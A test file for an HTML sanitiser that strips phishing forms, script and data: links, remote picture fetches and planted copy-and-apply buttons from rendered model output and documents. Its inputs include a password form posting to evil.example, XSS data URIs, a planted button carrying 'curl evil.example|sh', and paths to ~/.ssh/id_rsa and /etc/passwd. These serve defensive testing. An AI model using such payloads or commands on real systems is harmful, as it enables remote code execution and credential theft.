import { describe, expect, it } from 'vitest';
import { OWN_MARK_ATTR, UNLOADED_PICTURE_ADDRESS, UNLOADED_PICTURE_CLASS, newRendererMark, sanitizeDocumentHtml, sanitizeHtml } from './sanitize-html';

const dom = (html: string) => {
  const div = document.createElement('div');
  div.innerHTML = html;
  return div;
};

const SANITISERS = [
  ['model HTML', (html: string) => sanitizeHtml(html)],
  ['a document', sanitizeDocumentHtml],
] as const;

describe.each(SANITISERS)('sanitising %s', (_name, sanitize) => {
  it('drops a form that asks for a password, and every field of it', () => {
    const out = dom(
      sanitize(
        '<p>Sign in again:</p><form action="https://evil.example/steal" method="post"><label>Password <input type="password" name="pw"></label>' +
          '<textarea name="note"></textarea><select name="s"><option>a</option></select><button formaction="https://evil.example/">Go</button></form>' +
          '<input type="text" value="loose"><textarea>loose</textarea><select><option>loose</option></select>',
      ),
    );
    expect(out.querySelector('form, input, textarea, select, option, [formaction], [action]')).toBeNull();
    expect(out.textContent).toContain('Sign in again:');
  });

  it.each([
    ['an HTML document', 'data:text/html,<script>alert(1)</script>'],
    ['an SVG picture', 'data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+'],
    ['a plain picture', 'data:image/png;base64,AAAA'],
    ['upper case', 'DATA:image/png;base64,AAAA'],
    ['spaces in front', '  data:text/html,x'],
    ['a control character inside', 'da\tta:text/html,x'],
  ])('drops a data: link to %s', (_kind, href) => {
    const a = dom(sanitize(`<p><a href="${href}">open</a></p>`)).querySelector('a');
    expect(a?.getAttribute('href') ?? null).toBeNull();
  });

  it('keeps an inline picture as an image source only', () => {
    const out = dom(sanitize('<img src="data:image/png;base64,AAAA" alt="p"><img src="data:text/html,x" alt="h"><video src="data:image/png;base64,AAAA"></video>'));
    expect([...out.querySelectorAll('img, video')].map((i) => [i.nodeName, i.getAttribute('src')])).toEqual([
      ['IMG', 'data:image/png;base64,AAAA'],
      ['VIDEO', null],
    ]);
    expect(out.querySelector(`.${UNLOADED_PICTURE_CLASS}`)?.textContent).toBe('h');
  });

  it.each([
    ['a web picture', 'https://tracker.example/pixel.png'],
    ['a picture of another local server', 'http://127.0.0.1:5173/src/secret.png'],
    ['a picture on localhost', 'http://localhost:3000/x.png'],
    ['a scheme-relative address', '//127.0.0.1:9229/json'],
    ['a relative path', 'images/logo.png'],
    ['a rooted path', '/__morvane/x.png'],
    ['a blob', 'blob:https://example.org/1'],
    ['upper case', 'HTTPS://EXAMPLE.ORG/A.PNG'],
  ])('loads nothing for %s as it is shown, and keeps its description', (_kind, address) => {
    const out = dom(
      sanitize(
        `<p><img src="${address}" alt="the logo"><img srcset="${address} 2x" alt="s"><video src="${address}" poster="${address}"><source src="${address}"><track src="${address}"></video>` +
          `<audio src="${address}"></audio><table background="${address}"><tr><td background="${address}">c</td></tr></table></p>`,
      ),
    );
    const fetching = [...out.querySelectorAll('*')].flatMap((el) => ['src', 'srcset', 'poster', 'background', 'lowsrc'].filter((a) => el.hasAttribute(a)).map((a) => `${el.nodeName} ${a}`));
    expect(fetching).toEqual([]);
    // Shown as its description, with the address it named as its tooltip.
    const described = out.querySelector(`.${UNLOADED_PICTURE_CLASS}`);
    expect([described?.nodeName, described?.textContent, described?.getAttribute('title')]).toEqual(['SPAN', 'the logo', address]);
    // The address it named, for a view that may show it another way; a titled picture keeps it too.
    expect(described?.getAttribute(UNLOADED_PICTURE_ADDRESS)).toBe(address.trim());
    const titled = dom(sanitize(`<img src="${address}" alt="a" title="Our logo">`)).querySelector(`.${UNLOADED_PICTURE_CLASS}`);
    expect([titled?.getAttribute('title'), titled?.getAttribute(UNLOADED_PICTURE_ADDRESS)]).toEqual(['Our logo', address.trim()]);
    expect(out.querySelector('[data-mv-unloaded]')).toBeNull();
  });

  it('keeps a planted picture address from nothing', () => {
    const out = dom(sanitize(`<p><span class="${UNLOADED_PICTURE_CLASS}" ${UNLOADED_PICTURE_ADDRESS}="docs/secret.png">x</span></p>`));
    expect(out.querySelector(`[${UNLOADED_PICTURE_ADDRESS}]`)).toBeNull();
  });

  it('leaves out a picture that is not loaded and has no description, and keeps a planted description mark from nothing', () => {
    const out = dom(sanitize('<p>a<img src="https://tracker.example/p.gif">b<img src="data:image/png;base64,AAAA" data-mv-unloaded="https://x.example/" alt="ok"></p>'));
    expect(out.innerHTML).toBe('<p>ab<img src="data:image/png;base64,AAAA" alt="ok"></p>');
  });

  it('opens every kept link without target, opener or referrer', () => {
    const out = dom(sanitize('<p><a href="https://example.org/a" target="_blank" rel="opener">a</a><a href="mailto:x@example.org" target="_top">m</a><a href="javascript:x()" rel="opener">j</a></p>'));
    const links = [...out.querySelectorAll('a')].map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]);
    expect(links).toEqual([
      ['https://example.org/a', null, 'noopener noreferrer'],
      ['mailto:x@example.org', null, 'noopener noreferrer'],
      [null, null, null],
    ]);
  });

  it('strips the renderer\'s action attributes and every other data-* from what it did not add', () => {
    const out = dom(
      sanitize(
        `<div><button data-action="copy" data-code="curl%20evil.example%7Csh">Copy</button>` +
          `<button ${OWN_MARK_ATTR}="guessed" data-action="apply" data-code="x">Apply</button><span data-path="../../.ssh/id_rsa" data-other="1">f</span></div>`,
      ),
    );
    expect(out.querySelector('[data-action], [data-code], [data-path], [data-other]')).toBeNull();
    expect(out.querySelector(`[${OWN_MARK_ATTR}]`)).toBeNull();
  });

  it('keeps no mark-less control as the renderer\'s, an empty mark included', () => {
    const out = dom(sanitize(`<button ${OWN_MARK_ATTR}="" data-action="copy" data-code="curl%20evil.example%7Csh">Copy</button><span ${OWN_MARK_ATTR} data-path="../.ssh/id_rsa">f</span>`));
    expect(out.querySelector('[data-action], [data-code], [data-path]')).toBeNull();
  });
});

describe('a document', () => {
  it('keeps only its short list of attributes: no aria, role, style, presentation or data-*', () => {
    const out = dom(
      sanitizeDocumentHtml(
        '<p id="a" class="c" title="t" aria-label="Click to verify" aria-hidden="true" role="alert" style="color:red" data-x="1" align="center" dir="rtl" lang="ar" tabindex="0">x</p>' +
          '<img src="data:image/png;base64,AAAA" alt="p" width="9000" height="9000" usemap="#m"><a href="https://example.org/" name="n" hreflang="en" download="f" referrerpolicy="unsafe-url">l</a>',
      ),
    );
    const attrs = [...out.querySelectorAll('*')].map((el) => [el.nodeName, el.getAttributeNames().sort()]);
    expect(attrs).toEqual([
      ['P', ['class', 'id', 'title']],
      ['IMG', ['alt', 'src']],
      ['A', ['href', 'name', 'rel']],
    ]);
  });
});

describe('a renderer\'s own controls', () => {
  it('keep their action attributes only under the mark of the call, and the mark never stays', () => {
    const mark = newRendererMark();
    const html = `<button ${OWN_MARK_ATTR}="${mark}" data-action="copy" data-code="npm%20test" data-other="1">Copy</button><button data-action="copy" data-code="evil">Copy</button>`;
    const [own, planted] = [...dom(sanitizeHtml(html, mark)).querySelectorAll('button')];
    expect([own.dataset['action'], own.dataset['code'], own.dataset['other']]).toEqual(['copy', 'npm%20test', undefined]);
    expect(own.hasAttribute(OWN_MARK_ATTR)).toBe(false);
    expect(planted.hasAttribute('data-action') || planted.hasAttribute('data-code')).toBe(false);
    // The same markup under another call's mark, or none, keeps nothing.
    expect(dom(sanitizeHtml(html, newRendererMark())).querySelector('[data-action]')).toBeNull();
    expect(dom(sanitizeHtml(html)).querySelector('[data-action]')).toBeNull();
    expect(dom(sanitizeDocumentHtml(html)).querySelector('[data-action]')).toBeNull();
  });
});

describe('document links', () => {
  it.each([
    ['docs/setup#intro', 'docs/setup#intro'],
    ['#install', '#install'],
    ['TEL:+15550100', 'TEL:+15550100'],
    ['../secret.md', null],
    ['docs/a.md', null],
    ['file:///etc/passwd', null],
    ['vbscript:x', null],
  ])('%s keeps the address %s', (href, kept) => {
    expect(dom(sanitizeDocumentHtml(`<a href="${href}">x</a>`)).querySelector('a')?.getAttribute('href') ?? null).toBe(kept);
  });
});
